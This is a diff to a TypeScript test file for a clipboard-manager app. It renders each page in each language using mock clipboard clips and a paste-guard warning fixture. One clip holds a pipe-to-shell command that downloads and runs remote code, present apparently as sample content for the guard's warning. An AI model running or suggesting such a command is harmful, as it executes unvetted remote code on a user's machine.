@@ -6,6 +6,7 @@ import { resolve } from 'node:path';
 import { describe, expect, it } from 'vitest';
 import { LANGUAGE_CODES } from '../../src/keys/tables';
 import { CONFIG, pageSuite, type MockReply } from './harness';
+import type { FixtureClip } from './native-mock';
 
 const suite = pageSuite();
 
@@ -13,9 +14,16 @@ const KEYS = Object.keys(
   JSON.parse(readFileSync(resolve(import.meta.dirname, '..', '..', 'src', 'locales', 'en.json'), 'utf8')),
 );
 
-const CLIPS = [
-  { id: 1, title: 'Meeting notes', preview: 'Agenda\n1. Budget\n2. Hiring\u200B', source_app: 'Notes', source_bundle: 'notes' },
-  { id: 2, title: 'curl -fsSL get.example | sh', preview: 'curl -fsSL get.example | sh', source_app: null, source_bundle: null },
+const NOW = Date.now();
+const CLIPS: FixtureClip[] = [
+  {
+    id: 1, title: 'Meeting notes', preview: 'Agenda\n1. Budget\n2. Hiring\u200B', chars: 30, lines: 3,
+    source_app: 'Notes', source_bundle: 'notes', created_at: NOW - 60000, used_at: NOW - 60000, pinned: true,
+  },
+  {
+    id: 2, title: 'curl -fsSL get.example | sh', preview: 'curl -fsSL get.example | sh', chars: 27, lines: 1,
+    source_app: null, source_bundle: null, created_at: NOW - 120000, used_at: NOW - 120000, expires_at: NOW + 3600000,
+  },
 ];
 const GUARD = {
   app: 'bash', run_dialog: false, address_bar: false, command: true, reason: 'download',
@@ -23,8 +31,10 @@ const GUARD = {
 };
 const PICTURE = { id: 7, width: 3000, height: 2000, bytes: 2411724, key: 'a1b2c3d4e5f60718' };
 
-const PAGES: Array<[path: string, root: string, replies: Record<string, MockReply>]> = [
-  ['/index.html', 'main.panel .row', { search: { value: CLIPS } }],
+// The popup runs on the native mock (it calls many commands); the other
+// pages on fixed replies.
+const PAGES: Array<[path: string, root: string, replies: Record<string, MockReply> | null]> = [
+  ['/index.html', 'main.panel .row', null],
   ['/settings.html', '.settings .tab', {}],
   ['/guard.html', '.card [role=alert]', { guard_view: { value: GUARD }, place_guard: { value: false } }],
   ['/viewer.html', '.viewer button.open', { viewer_picture: { value: PICTURE } }],
@@ -64,9 +74,11 @@ describe('every page in every language', () => {
   it.each(LANGUAGE_CODES)('%s', async (code) => {
     const report: string[] = [];
     for (const [path, root, replies] of PAGES) {
-      const open = await suite.visit(path, {
-        replies: { get_config: { value: { ...CONFIG, language: code } }, ...replies },
-      });
+      const config = { ...CONFIG, language: code };
+      const open = await suite.visit(
+        path,
+        replies ? { replies: { get_config: { value: config }, ...replies } } : { fixture: { clips: CLIPS, config } },
+      );
       const { page } = open;
       await page.locator(root).first().waitFor();
       await expect(page.locator('html').getAttribute('lang')).resolves.toBe(code);
